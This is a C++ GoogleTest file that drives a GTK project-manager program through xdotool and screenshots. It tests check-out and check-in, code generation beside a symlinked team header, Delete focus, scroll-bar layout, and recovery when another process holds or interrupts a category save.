// The real program on an X display with the sample data source beside it: the project list that
// the start-up shows opens the sample project; in its manager the user checks the category out,
// adds a sub-category, expands the tree, generates code (the scope dialog, then the directory
// question) and specifications, checks in and exits. xdotool acts; the driver's probe file tells
// where things are; screenshots of the root window show what the user sees.
#include <gtest/gtest.h>
#include <gtk/gtk.h>
#include <grp.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cstring>
#include <csignal>
#include <filesystem>
#include <cstdlib>
#include <fstream>
#include <functional>
#include <map>
#include <memory>
#include <sstream>
#include <string>
#include <vector>

#include "foundation/config.h"
#include "foundation/utility.h"
#include "foundation/writers.h"
#include "platform/os/ioseam.h"
#include "framework/appl.h"
#include "gtk_probe.h"
#include "installed_sample.h"
#include "project/bchcls.h"
#include "repository/lcldb.h"
#include "support/cut_save.h"
#include "support/other_user.h"
#include "support/temp_dir.h"

namespace {

using namespace gtkprobe;

bool Exists(const std::string& p) { return access(p.c_str(), F_OK) == 0; }

using GtkProjectManager = DrivenTest;

// The run p started, its sample project opened and the category checked out.
void OpenAndCheckOut(Program& p)
{
    ASSERT_TRUE(p.started);
    ASSERT_TRUE(p.OpenProject());
    ASSERT_TRUE(p.CheckOut());
}

// A folder of owner's in the team's group with the given mode; made closed (0700) before it is
// given away.
void TeamFolder(const std::string& path, uid_t owner, mode_t mode)
{
    ASSERT_TRUE(otheruser::MakeTeamFolder(path, owner, mode));
}

// The colleague of the member who runs the program (otheruser::kUid).
constexpr uid_t kColleague = 4244;

// The sample installed for the team in root's prog (InstallForTheTeam), and beside it team, a
// folder of the colleague's that the team may write to (2775).
void InstallWithATeamFolder(const TempDir& root, const std::string& prog, const std::string& team)
{
    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
    ASSERT_NO_FATAL_FAILURE(TeamFolder(team, kColleague, 02775));
}

// The same, with a source folder src in the team folder that the member owns, as the team's group.
void InstallWithATeamSourceFolder(const TempDir& root, const std::string& prog, const std::string& team,
                                  const std::string& src)
{
    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
    ASSERT_EQ(mkdir(src.c_str(), 0755), 0);
    ASSERT_EQ(chown(src.c_str(), otheruser::kUid, otheruser::kTeam), 0);
}

// Generate Code of the project from the manager's menu, its scope dialog closed with OK.
void GenerateCode(Program& p) { ASSERT_TRUE(p.ScopedCommand(20308)); }

// The project's first Generate Code, src answered for its source directory; done once Bank's body
// is there.
void GenerateCodeInto(Program& p, const std::string& src)
{
    GenerateCode(p);
    ASSERT_TRUE(p.Answer(src));
    ASSERT_TRUE(p.WaitFor("the generated files", [&](const State& q) {
        return !q.question && q.modal == 0 && Exists(src + "/Bank.cc");
    }));
}

TEST_F(GtkProjectManager, MainRoadInTheRealProgram)
{
    std::string dir = gtkprobe::ShotDir();

    TempDir root;
    std::string prog = root.Path() + "/prog", src = root.Path() + "/src";
    ASSERT_TRUE(InstallWithSample(prog));
    ASSERT_EQ(mkdir(src.c_str(), 0755), 0);
    std::string probe = root.Path() + "/probe";

    Running run;
    ASSERT_TRUE(run.Start(prog, prog + "/brenik", SampleEnv(probe)));
    const bool& exited = run.exited;

    State s;
    auto waitFor = [&](const char* what, const std::function<bool(const State&)>& cond) {
        return gtkprobe::WaitForProbe(what, run, Deadline(), [&] { return Read(probe); }, s, cond);
    };
    const std::string mgrTitle = "Project Manager: Sample Project";
    auto item = [&](int tag) { return s.windows[mgrTitle].menus[tag]; };
    // Opens a menu of the manager and chooses an item of it: the click on the menu's title made
    // again when the program took it without opening the menu (see ClickMenu).
    auto choose = [&](int menu, int tag) {
        const auto shown = [&](const State& q) {
            auto w = q.windows.find(mgrTitle);
            return w != q.windows.end() && w->second.menus.count(tag) && w->second.menus.at(tag).shown;
        };
        return ClickMenu([&] { return item(menu); }, shown,
                         [&](const std::string& what, const std::function<bool(const State&)>& cond) {
                             return waitFor(what.c_str(), cond);
                         },
                         s,
                         [&] {
                             Activate(mgrTitle);
                             return true;
                         }) &&
               (Click(item(tag)), true);
    };
    // Keys given one at a time (a character of a text is one), each once the program has taken the
    // one before: the probe shows a key taken since it was given (and, unless they go to a question,
    // which takes them itself, nothing left for the program to take).
    auto give = [&](const std::vector<std::string>& keys, bool idle) {
        std::vector<std::vector<std::string>> steps;
        if (!Program::KeySteps(keys, &steps))
            return false;
        for (const std::vector<std::string>& step : steps) {
            const unsigned long sent = ServerTime();
            Xdo(step);
            if (!waitFor(("the key " + step[1] + " taken").c_str(),
                         [&](const State& q) { return q.input >= sent && (!idle || q.busy == 0); }))
                return false;
        }
        return true;
    };
    // The open question's answer typed once the question has the keyboard, and confirmed once
    // its field shows it whole.
    auto answer = [&](const std::string& text) {
        if (!waitFor("the question with the keyboard", Program::QuestionTakesKeys) ||
            !give({"key", "ctrl+a", "type", text}, false))
            return;
        if (waitFor("the answer typed", [&text](const State& q) { return q.questionField == text; }))
            Xdo({"key", "Return"});
    };

    // The project list with the keyboard: a click that reaches it before only activates it.
    bool ok = waitFor("the project list with the keyboard", [](const State& q) {
        bool active = false;
        for (const auto& [title, w] : q.windows)
            active = active || (title.rfind("Project List", 0) == 0 && w.shown && w.active);
        return active && q.controls.count("Open") && q.controls.at("Open").shown;
    });
    ASSERT_TRUE(ok);
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_list.png"));
    const auto managerOpen = [&](const State& q) {
        auto w = q.windows.find(mgrTitle);
        return w != q.windows.end() && w->second.shown && w->second.menus.count(20147) &&
               w->second.menus.at(20147).shown;
    };
    Click(s.controls["Open"]);
    ASSERT_TRUE(waitFor("the project manager", managerOpen));

    // Check Out, then a sub-category, so that the tree shows a branch.
    ASSERT_TRUE(choose(20147, 20150));
    ASSERT_TRUE(waitFor("the check-out", [&](const State& q) {
        auto w = q.windows.find(mgrTitle);
        return w != q.windows.end() && w->second.menus.count(20151) && w->second.menus.at(20151).enabled;
    }));
    ASSERT_TRUE(choose(20147, 20303));
    ASSERT_TRUE(waitFor("the New menu", [&](const State& q) {
        auto w = q.windows.find(mgrTitle);
        return w != q.windows.end() && w->second.menus.count(20306) && w->second.menus.at(20306).shown;
    }));
    Click(item(20306));
    ASSERT_TRUE(waitFor("the name question", [](const State& q) { return q.question; }));
    answer("Accounts");
    ASSERT_TRUE(waitFor("the question to go", [](const State& q) { return !q.question && q.modal == 0; }));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_tree.png"));

    // The team keeps Bank's header as a link to its shared copy.
    const std::string shared = root.Path() + "/shared";
    ASSERT_EQ(mkdir(shared.c_str(), 0755), 0);
    TempDir::Spit(shared + "/Bank.h", "the team's copy\n");
    ASSERT_EQ(symlink((shared + "/Bank.h").c_str(), (src + "/Bank.h").c_str()), 0);

    // Generate Code: the scope dialog, then the directory question.
    ASSERT_TRUE(choose(20307, 20308));
    ASSERT_TRUE(waitFor("the scope dialog", [](const State& q) {
        return q.modal == 1 && q.controls.count("Entire model") && q.controls.at("Entire model").shown &&
               q.controls.count("OK") && q.controls.at("OK").shown && Program::ModalTakesKeys(q);
    }));
    EXPECT_TRUE(Shot(dir + "/gtk_prjmgr_scope.png"));
    Click(s.controls["OK"]);
    ASSERT_TRUE(waitFor("the directory question", [](const State& q) { return q.question; }));
    EXPECT_NE(s.questionText.find("Source directory for category"), std::string::npos) << s.questionText;
    EXPECT_TRUE(Shot(dir + "/gtk_prjmgr_directory.png"));
    answer(src);
    // The team's copy is no header that Generate Code wrote: the user is asked, told where its text
    // goes, and replaces it.
    ASSERT_TRUE(waitFor("the question about the team's copy", [](const State& q) {
        return q.question && q.questionText.find("was not written by Generate Code") != std::string::npos;
    }));
    EXPECT_NE(s.questionText.find(src + "/Bank.h is a symbolic link to " + shared +
                                  "/Bank.h, which was not written by Generate Code for class Bank"),
              std::string::npos)
        << s.questionText;
    EXPECT_NE(s.questionText.find("Its text is then kept in " + src + "/Bank.h.orig."), std::string::npos)
        << s.questionText;
    EXPECT_TRUE(Shot(dir + "/gtk_prjmgr_replace.png"));
    ASSERT_TRUE(waitFor("the question with the keyboard", Program::QuestionTakesKeys));
    Xdo({"key", "Return"});
    ASSERT_TRUE(waitFor("the generated files", [&](const State& q) {
        return !q.question && q.modal == 0 && Exists(src + "/Bank.cc");
    }));
    EXPECT_TRUE(Exists(src + "/Savings_Account.h"));
    EXPECT_EQ(TempDir::Slurp(src + "/Bank.h.orig"), "the team's copy\n");
    struct stat st;
    char to[1024] = "";
    const ssize_t len = readlink((src + "/Bank.h").c_str(), to, sizeof to - 1);
    EXPECT_TRUE(lstat((src + "/Bank.h").c_str(), &st) == 0 && S_ISLNK(st.st_mode) && len > 0 &&
                std::string(to, static_cast<size_t>(len)) == shared + "/Bank.h")
        << "Bank.h is no longer the link to the team's copy";
    // Bank declares its member "accounts" once, and the sample's code compiles once the includes
    // a user adds in the module regions are in.
    const std::string bank = TempDir::Slurp(shared + "/Bank.h");
    size_t members = 0;
    for (size_t at = bank.find("accounts;"); at != std::string::npos; at = bank.find("accounts;", at + 1))
        ++members;
    EXPECT_EQ(members, 1u) << bank;
    auto addInclude = [&](const std::string& file, const std::string& text) {
        std::string t = TempDir::Slurp(file);
        const size_t at = t.find("// -DVBeg- [Module_Includes] [");
        ASSERT_NE(at, std::string::npos) << file;
        t.insert(t.find('\n', at) + 1, text);
        std::ofstream(file, std::ios::binary | std::ios::trunc) << t;
    };
    for (const char* n : {"Account", "Savings_Account", "Bank"})
        addInclude(src + "/" + n + ".cc", std::string("#include \"") + n + ".h\"\n");
    addInclude(src + "/Savings_Account.h", "#include \"Account.h\"\n");
    addInclude(src + "/Bank.h", "#include \"Account.h\"\n");
    if (system("g++ --version >/dev/null 2>&1") == 0)
        for (const char* n : {"Account", "Savings_Account", "Bank"}) {
            const std::string cmd = "g++ -std=c++17 -fsyntax-only -I'" + src + "' '" + src + "/" + n + ".cc' 2>&1";
            EXPECT_EQ(system(cmd.c_str()), 0) << cmd;
        }

    // Generate Specifications of the selected category into the program's directory.
    ASSERT_TRUE(choose(20307, 20309));
    ASSERT_TRUE(waitFor("the scope dialog", [](const State& q) {
        return q.modal == 1 && q.controls.count("OK") && q.controls.at("OK").shown && Program::ModalTakesKeys(q);
    }));
    Click(s.controls["OK"]);
    ASSERT_TRUE(waitFor("the file chooser with the keyboard", Program::QuestionTakesKeys));
    ASSERT_TRUE(give({"key", "ctrl+a", "type", src + "/class.spc"}, false));
    ASSERT_TRUE(waitFor("the file name typed", [&](const State& q) { return q.questionField == src + "/class.spc"; }));
    Xdo({"key", "Return"});
    waitFor("the report", [&](const State& q) { return q.modal == 0 && Exists(src + "/class.spc"); });

    ASSERT_TRUE(choose(20147, 20151));
    waitFor("the check-in", [&](const State& q) {
        auto w = q.windows.find(mgrTitle);
        return w != q.windows.end() && w->second.menus.count(20150) && w->second.menus.at(20150).enabled;
    });
    ASSERT_TRUE(choose(32000, 32009));

    // A question at exit is answered with its default button once it has the keyboard.
    const gint64 until = Deadline();
    std::string answered;
    while (!exited && g_get_monotonic_time() < until) {
        if (Program::QuestionTakesKeys(s) && s.questionText != answered) {
            answered = s.questionText;
            Xdo({"key", "Return"});
        } else if (!s.question) {
            answered.clear();
        }
        if (!g_main_context_iteration(nullptr, FALSE))
            g_usleep(10000);
        s = Read(probe);
    }
    run.EndIfRunning();
    EXPECT_TRUE(WIFEXITED(run.status));
    EXPECT_EQ(WEXITSTATUS(run.status), 0);
}

// The manager's Delete... acts on what the list with the keyboard focus holds: after a click on a
// category the tree keeps the focus (refilling the document list does not take it), Tab moves it
// between the two lists, and coming back from another window leaves it where it was. Delete...
// tells which list decides: the top category refuses, a document asks.
TEST_F(GtkProjectManager, TheListWithTheKeyboardFocusDecidesWhatDeleteActsOn)
{
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_TRUE(InstallWithSample(prog));
    Program r(prog, root.Path() + "/probe");
    const std::string mgr = Program::kManager;
    ASSERT_TRUE(r.OpenProject());
    ASSERT_TRUE(r.CheckOut());
    Pane docs;
    ASSERT_TRUE(r.DocumentList(&docs));
    // Project > Delete...: what the program says, answered with its default (Cancel, OK).
    auto deleteSays = [&](const char* when) {
        if (!r.Choose(mgr, 20147, 20153) ||
            !r.WaitFor(std::string("a question ") + when, Program::QuestionTakesKeys))
            return std::string();
        const std::string text = r.s.questionText;
        Xdo({"key", "Return"});
        r.WaitFor("the question to go", [](const State& q) { return !q.question && q.modal == 0; });
        return text;
    };
    const std::string refused = "Deletion of top level item not allowed.";
    const std::string document = "Delete \"The Bank\"?";
    // Delete asks what the click chose: it is taken before the menu is opened.
    auto clickCategory = [&] { EXPECT_TRUE(r.ClickCategory(0, "the category")); };

    clickCategory();
    EXPECT_NE(deleteSays("after a click on the category").find(refused), std::string::npos);
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_focus_tree.png"));
    ASSERT_TRUE(r.Keys(mgr, {"key", "Tab"}));
    EXPECT_NE(deleteSays("after Tab").find(document), std::string::npos);
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_focus_docs.png"));
    ASSERT_TRUE(r.Keys(mgr, {"key", "Tab"}));
    EXPECT_NE(deleteSays("after a second Tab").find(refused), std::string::npos);

    // A click on a document, then on the category again.
    EXPECT_TRUE(r.ClickDone(docs.left + 40, docs.top + 8, "the click on a document"));
    EXPECT_NE(deleteSays("after a click on a document").find(document), std::string::npos);
    clickCategory();
    EXPECT_NE(deleteSays("after a click back on the category").find(refused), std::string::npos);

    // Another window in front (the diagram, opened from the document list), then the manager
    // again; the category clicked last keeps the focus.
    ASSERT_TRUE(r.OpenDocument(0, kClasses));
    ASSERT_TRUE(r.ToFront(mgr, "the manager in front"));
    clickCategory();
    ASSERT_TRUE(r.ToFront(kClasses, "the diagram in front"));
    ASSERT_TRUE(r.ToFront(mgr, "the manager in front"));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_focus_back.png"));
    { const std::string said = deleteSays("back from the diagram"); EXPECT_NE(said.find(refused), std::string::npos) << said; }
    EXPECT_TRUE(r.Exit(mgr));
}

// The category tree and the document list stand side by side with their scroll bars: no list or
// bar lies over another, whatever the window's size, and Tab, which brings the document list
// forward, hides none of the tree's bars (the screen shows each bar as it was before).
TEST_F(GtkProjectManager, BothListsAndTheirScrollBarsStandWholeSideBySideAtEverySize)
{
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_TRUE(InstallWithSample(prog));
    Program r(prog, root.Path() + "/probe");
    const std::string mgr = Program::kManager;
    ASSERT_TRUE(r.OpenProject());

    struct Named {
        std::string name;
        Pane at;
    };
    // The lists and their bars as the probe shows them once the window is w x h (0: as it opens):
    // each list laid out anew, its bars moved along its right and bottom edges (a list resized
    // before its bars is a layout under way).
    auto layout = [&](int w, int h) {
        std::vector<Named> parts;
        if (w > 0)
            Xdo({"search", "--name", "^" + mgr + "$", "windowsize", "--sync", std::to_string(w), std::to_string(h)});
        r.WaitFor("both lists with two bars each along their edges", [&](const State& q) {
            for (const char* list : {"TreeWin", "LeafWin"}) {
                const auto pane = q.panes.find(mgr + ": " + list);
                const auto bars = q.paneBars.find(mgr + ": " + list);
                if (pane == q.panes.end() || bars == q.paneBars.end())
                    return false;
                const Pane& p = pane->second;
                for (const Pane& b : bars->second)
                    if (b.left != p.right && b.top != p.bottom)
                        return false;
            }
            parts.clear();
            for (const char* list : {"TreeWin", "LeafWin"}) {
                const std::string title = mgr + ": " + list;
                const auto pane = q.panes.find(title);
                const auto bars = q.paneBars.find(title);
                if (pane == q.panes.end() || bars == q.paneBars.end() || bars->second.size() != 2)
                    return false;
                parts.push_back({list, pane->second});
                for (const Pane& b : bars->second)
                    parts.push_back({std::string(list) + (b.bottom - b.top > b.right - b.left ? " vertical bar"
                                                                                              : " horizontal bar"),
                                     b});
            }
            return true;
        });
        return parts;
    };
    auto noOverlap = [](const std::vector<Named>& parts, const std::string& when) {
        for (size_t i = 0; i < parts.size(); ++i)
            for (size_t j = i + 1; j < parts.size(); ++j) {
                const Pane& a = parts[i].at;
                const Pane& b = parts[j].at;
                EXPECT_FALSE(a.left < b.right && b.left < a.right && a.top < b.bottom && b.top < a.bottom)
                    << when << ": the " << parts[i].name << " (" << a.left << "-" << a.right << ", " << a.top << "-"
                    << a.bottom << ") lies over the " << parts[j].name << " (" << b.left << "-" << b.right << ", "
                    << b.top << "-" << b.bottom << ")";
            }
    };
    // The pixels of each part of a layout on a screenshot.
    auto pixels = [](const std::vector<Named>& parts, const std::string& shot) {
        std::map<std::string, std::vector<guchar>> px;
        for (const Named& n : parts)
            px[n.name] = ShotPixels(shot, n.at.left, n.at.top, n.at.right, n.at.bottom);
        return px;
    };

    std::vector<Named> opened = layout(0, 0);
    ASSERT_EQ(opened.size(), 6u);
    noOverlap(opened, "as the window opens");
    const std::string treeShot = dir + "/gtk_prjmgr_bars_tree.png";
    const std::string docsShot = dir + "/gtk_prjmgr_bars_docs.png";
    ASSERT_TRUE(r.ShotDrawn(treeShot));
    ASSERT_TRUE(r.Keys(mgr, {"key", "Tab"}));
    ASSERT_TRUE(r.ShotDrawn(docsShot));
    const auto before = pixels(opened, treeShot);
    const auto after = pixels(opened, docsShot);
    for (const Named& n : opened) {
        if (n.name.find("bar") == std::string::npos)
            continue;
        const std::vector<guchar>& px = before.at(n.name);
        EXPECT_NE(std::count(px.begin(), px.end(), 255), static_cast<long>(px.size())) << "the " << n.name << " drawn";
        EXPECT_TRUE(after.at(n.name) == px) << "the " << n.name << " covered after Tab";
    }
    ASSERT_TRUE(r.Keys(mgr, {"key", "Tab"}));

    for (auto [w, h] : {std::pair{900, 640}, std::pair{420, 260}, std::pair{250, 180}}) {
        const std::string when = "at " + std::to_string(w) + " x " + std::to_string(h);
        const std::vector<Named> parts = layout(w, h);
        ASSERT_EQ(parts.size(), 6u) << when;
        noOverlap(parts, when);
        if (w == 900) {
            EXPECT_TRUE(Shot(dir + "/gtk_prjmgr_bars_large.png"));
        }
    }
    EXPECT_TRUE(r.Exit(mgr));
}

// Another program (bob's) that holds the top-level category's reservation, as one stopped in a
// debugger during a check-out would: the child answers whether it got the reservation, then holds
// it until release is closed.
int HoldCategory(const std::string& prog, int ready, int release)
{
    InstalledSample bob(prog, "bob");
    DVPrjData* prj = bob.Project();
    if (prj == nullptr)
        return 1;
    RefCntObj category = prj->GetObj(2, kObjTypeDocGrp);
    int held = category.Get() != nullptr && prj->Begin() == 0 && prj->LockObj(category) == 0 ? 1 : 0;
    if (write(ready, &held, sizeof held) != sizeof held)
        return 4;
    char c;
    while (read(release, &c, 1) > 0) {
    }
    prj->End();
    return 0;
}

// bob's program (HoldCategory) in a child of the test, holding the category from Hold until LetGo.
class CategoryHolder {
public:
    explicit CategoryHolder(std::string prog) : prog_(std::move(prog)) {}
    ~CategoryHolder()
    {
        if (holder_ > 0)
            LetGo();
    }
    // True when bob's program holds the category.
    bool Hold()
    {
        int ready[2], rel[2];
        if (pipe(ready) != 0 || pipe(rel) != 0)
            return false;
        fflush(nullptr);
        holder_ = fork();
        if (holder_ == 0) {
            close(ready[0]);
            close(rel[1]);
            _exit(HoldCategory(prog_, ready[1], rel[0]));
        }
        close(ready[1]);
        close(rel[0]);
        release_ = rel[1];
        int held = 0;
        const bool got = read(ready[0], &held, sizeof held) == static_cast<ssize_t>(sizeof held) && held == 1;
        close(ready[0]);
        return got;
    }
    // True when bob's program let go and ended well.
    bool LetGo()
    {
        close(release_);
        int status = 0;
        waitpid(holder_, &status, 0);
        holder_ = -1;
        return WIFEXITED(status) && WEXITSTATUS(status) == 0;
    }

private:
    std::string prog_;
    pid_t holder_ = -1;
    int release_ = -1;
};

// The sample project opened in the real program, and bob's program ready to take its category.
class GtkHeldCategory : public GtkProjectManager {
protected:
    void SetUp() override
    {
        GtkProjectManager::SetUp();
        if (IsSkipped())
            return;
        ASSERT_TRUE(InstallWithSample(prog));
        run = std::make_unique<Program>(prog, root.Path() + "/probe");
        ASSERT_TRUE(run->started);
        ASSERT_TRUE(run->OpenProject());
    }

    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    std::unique_ptr<Program> run;
    CategoryHolder bob{prog};
};

// The user chooses Check Out while another program holds the category: within moments, without
// waiting for the other program, the question of a held category names the account whose program
// holds it and offers Retry and Cancel; Cancel gives the manager back to the user with a box that
// says that Check Out was not done, and once the other program lets go Check Out goes through.
// Check In, with a diagram of the category open, asks alike (once: its save asks, and Cancel stops
// it, saying that Check In was not done) while the other program holds the category again, which
// stays checked out.
TEST_F(GtkHeldCategory, CheckOutOrCheckInOfACategoryAnotherProgramHoldsNamesItsHolder)
{
    Program& p = *run;
    const std::string asked =
        "Category \"Top Level Category\" is in use by " + AccountName(geteuid()) + " in another program.";
    // Chooses the manager's Project item tag and expects the question while the other program
    // still holds the category (it lets go only after the question), then cancels it: one box says
    // that the command (what) was not done. How long the program tried before it asked is written
    // to the test's record, not judged: a busy machine takes its own time.
    auto refused = [&](int tag, const std::string& shot, const std::string& what) {
        ASSERT_TRUE(p.Choose(Program::kManager, 20147, tag));
        const gint64 chosen = g_get_monotonic_time();
        const bool told = p.Poll(Program::QuestionTakesKeys, kPatience);
        RecordProperty("seconds_to_the_box_" + std::to_string(tag),
                       std::to_string(double(g_get_monotonic_time() - chosen) / G_USEC_PER_SEC));
        EXPECT_TRUE(Shot(dir + "/" + shot));
        EXPECT_TRUE(told) << "no question while the other program holds the category";
        EXPECT_EQ(p.s.questionText, asked);
        EXPECT_TRUE(p.QuestionKeys({"key", "Escape"}));   // Cancel
        EXPECT_TRUE(p.WaitFor("the question to go", [&](const State& q) { return q.questionText != asked; }));
        EXPECT_EQ(Boxes(p, dir + "/" + shot.substr(0, shot.size() - 4) + "_cancelled", 1),
                  std::vector<std::string>{what + " of category \"Top Level Category\" was not done: you cancelled "
                                                  "the wait for another program."});
    };

    ASSERT_TRUE(bob.Hold());
    refused(20150, "gtk_prjmgr_checkout_in_use.png", "Check Out");
    EXPECT_TRUE(bob.LetGo());
    EXPECT_TRUE(p.CheckOut()) << "Check Out goes through once the other program let go";
    EXPECT_TRUE(Shot(dir + "/gtk_prjmgr_checkout_after.png"));

    ASSERT_TRUE(p.OpenDocument(0, kClasses));   // the category's store is open: Check In saves first
    ASSERT_TRUE(p.ToFront(Program::kManager));
    ASSERT_TRUE(bob.Hold());
    refused(20151, "gtk_prjmgr_checkin_in_use.png", "Check In");
    EXPECT_TRUE(bob.LetGo());
    EXPECT_TRUE(p.MenuEnabled(Program::kManager, 20151)) << "the category stays checked out";
    EXPECT_TRUE(p.Exit(Program::kManager));
}

// bob's program checks the top-level category out, changes its class diagram and its store, and
// checks it in: its Check In stops, as in a debugger, once the save's journal is in place and the
// files are renamed, before the journal is removed, holding the category. The child answers that
// it stopped by stopping (SIGSTOP); at SIGCONT it goes on and exits 0 once its Check In ended well.
// With kIoKillProcess for mode it is killed there instead.
int CheckInStoppedAtItsJournal(const std::string& prog, IoSeamMode mode = kIoStopProcess)
{
    constexpr int32_t kSampleCategoryId = 2;   // the sample's own category
    InstalledSample bob(prog, "bob");
    DVPrjData* prj = bob.Project();
    if (prj == nullptr || prj->CheckOut(kSampleCategoryId) != 0)
        return 1;
    int32_t diagram = 0;
    DVDocRecCol docs;
    if (prj->Begin() == 0 && prj->GetDocs(docs, kSampleCategoryId) == 0)
        for (int32_t i = 0; i < docs.Count() && diagram == 0; ++i)
            if (docs.At(i)->DocType == kDocTypeClassDiagram)
                diagram = docs.At(i)->GetObjId();
    prj->End();
    docs.Clear();
    DVDocument* doc = diagram != 0 ? GetDVApp()->ReadDocumentData(prj->LoadDoc(diagram)) : nullptr;
    RefCntObj store;
    prj->FindLclDB(store, prj->GetObj(kSampleCategoryId, kObjTypeDocGrp));
    if (doc == nullptr || store.Get() == nullptr)
        return 2;
    doc->SetChangeCount(1);
    static_cast<DVLclDBData*>(store.Get())->SetChangeCount(1);
    IoSeamReset();
    IoSeamArm(kIoRemove, 1, mode);
    return prj->CheckIn(kSampleCategoryId) == 0 ? 0 : 3;
}

// The user opened the project before bob checked its category out, so the manager offers Check
// Out. bob's Check In stops once its save's journal is in place (CheckInStoppedAtItsJournal), and
// the user chooses Check Out: the question of a held category names the account of bob's program,
// with Retry and Cancel, as for a program that holds it in any other state. bob's program goes on
// and ends its Check In; Retry then checks the category out. Screenshot:
// gtk_prjmgr_checkout_stopped_holder.png (the question).
TEST_F(GtkHeldCategory, CheckOutWhileAnotherProgramIsStoppedInItsCheckInNamesItWithRetryAndCancel)
{
    Program& p = *run;
    const std::string journal = prog + "/db/sampledb/doc00000.002.jnl";
    fflush(nullptr);
    const pid_t holder = fork();
    ASSERT_NE(holder, -1);
    if (holder == 0)
        _exit(CheckInStoppedAtItsJournal(prog));
    int status = 0;
    ASSERT_EQ(waitpid(holder, &status, WUNTRACED), holder);
    ASSERT_TRUE(WIFSTOPPED(status)) << "bob's Check In ended with " << status;
    EXPECT_EQ(access(journal.c_str(), F_OK), 0) << "stopped with the journal in place";

    const std::string asked =
        "Category \"Top Level Category\" is in use by " + AccountName(geteuid()) + " in another program.";
    ASSERT_TRUE(p.Choose(Program::kManager, 20147, 20150));
    ASSERT_TRUE(p.WaitFor("the question", Program::QuestionTakesKeys));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_checkout_stopped_holder.png"));
    EXPECT_EQ(p.s.questionText, asked);
    EXPECT_EQ(p.s.questionShows, asked);

    ASSERT_EQ(kill(holder, SIGCONT), 0);
    ASSERT_EQ(waitpid(holder, &status, 0), holder);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << "bob's Check In, gone on: " << status;
    EXPECT_NE(access(journal.c_str(), F_OK), 0) << "bob's save ended";
    EXPECT_TRUE(p.QuestionKeys({"key", "Return"}));   // Retry
    EXPECT_TRUE(p.MenuEnabled(Program::kManager, 20151)) << "checked out by the user";
    EXPECT_FALSE(p.s.question) << p.s.questionText;
    EXPECT_TRUE(p.Exit(Program::kManager));
}

// The user's program shows "The Bank" when bob's Check In of its category is killed among the
// renames of its save (as a kill at its first rename leaves it: the journal, and the temporary files
// of the diagram and of the store, there). Clicked again, the category shows checked out by bob,
// and the manager offers Check Out all the same (gtk_prjmgr_cut_save_check_out.png: the Project
// menu open). The user opens "Paying Interest" instead: that opening takes the category over and
// completes the save, and the console, which comes up, says both (gtk_prjmgr_cut_save_completed.png);
// no box asks anything, and Check Out is greyed again, naming bob.
TEST_F(GtkHeldCategory, OpeningADiagramBesideAnotherCompletesTheSaveThatAKillCutShort)
{
    Program& p = *run;
    const std::string db = prog + "/db/sampledb";
    const std::string journal = db + "/doc00000.002.jnl";
    ASSERT_TRUE(p.OpenDocument(0, kClasses));   // The Bank, as the category was before bob's Check In
    const auto before = TempDir::Files(db);
    fflush(nullptr);
    const pid_t holder = fork();
    ASSERT_NE(holder, -1);
    if (holder == 0)
        _exit(CheckInStoppedAtItsJournal(prog, kIoKillProcess));
    int status = 0;
    ASSERT_EQ(waitpid(holder, &status, 0), holder);
    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << "bob's Check In ended with " << status;
    ASSERT_TRUE(PutBackBeforeItsRenames(journal, before));
    auto temporaries = [&] {
        std::vector<std::string> left;
        for (const auto& [name, bytes] : TempDir::Files(db))
            if (name.find(".tmp") != std::string::npos)
                left.push_back(name);
        return left;
    };
    ASSERT_EQ(temporaries().size(), 2u);

    const std::string mgr = Program::kManager;
    ASSERT_TRUE(p.ClickCategory(0, "Top Level Category"));
    ASSERT_TRUE(p.MenuEnabled(mgr, 20150)) << "Check Out offered while bob's save waits";
    Click(p.Menu(mgr, 20147));
    ASSERT_TRUE(p.WaitFor("the Project menu", [&](const State& q) { return Program::Item(q, mgr, 20150).shown; }));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_cut_save_check_out.png"));
    EXPECT_EQ(p.Menu(mgr, 20150).text, "Check Out");
    EXPECT_EQ(p.Menu(mgr, 20151).text, "Check In (checked out by bob)");
    Xdo({"key", "Escape"});

    // Paying Interest; the console comes up in front with what the opening did.
    ASSERT_TRUE(p.DoubleClickDocument(1));
    ASSERT_TRUE(p.WaitFor("Paying Interest and the console", [](const State& q) {
        return q.windows.count(kObjects) != 0 && q.windows.at(kObjects).shown && q.windows.count("Console") != 0 &&
               q.windows.at("Console").shown && q.busy == 0;
    }));
    EXPECT_FALSE(p.s.question) << p.s.questionText;
    EXPECT_NE(access(journal.c_str(), F_OK), 0) << "the save completed";
    EXPECT_EQ(temporaries(), std::vector<std::string>{});
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_cut_save_completed.png"));
    ASSERT_TRUE(p.ClickCategory(0, "Top Level Category"));
    EXPECT_TRUE(p.WaitMenu(mgr, 20150, false)) << "greyed once the save is completed";
    EXPECT_TRUE(p.ExitSavingTheConsole(mgr, "console.txt"));
    const std::string said = TempDir::Slurp(prog + "/console.txt");
    EXPECT_NE(said.find("Took over category \"Top Level Category\" from a program of " + AccountName(geteuid()) +
                        " that is gone (session "),
              std::string::npos)
        << said;
    EXPECT_NE(said.find("Completed the interrupted save of category \"Top Level Category\": \"The Bank\", the "
                        "category's store."),
              std::string::npos)
        << said;
}

// The user opens the diagram of a category that another program holds: within moments, not after
// a wait of its own, a box names the category and the account whose program holds it and offers
// Retry and Cancel. Cancel leaves the diagram closed and a box says that it was not opened, and why; Retry, once the other
// program has let go, opens the diagram. Screenshot: gtk_prjmgr_open_held.png (the box).
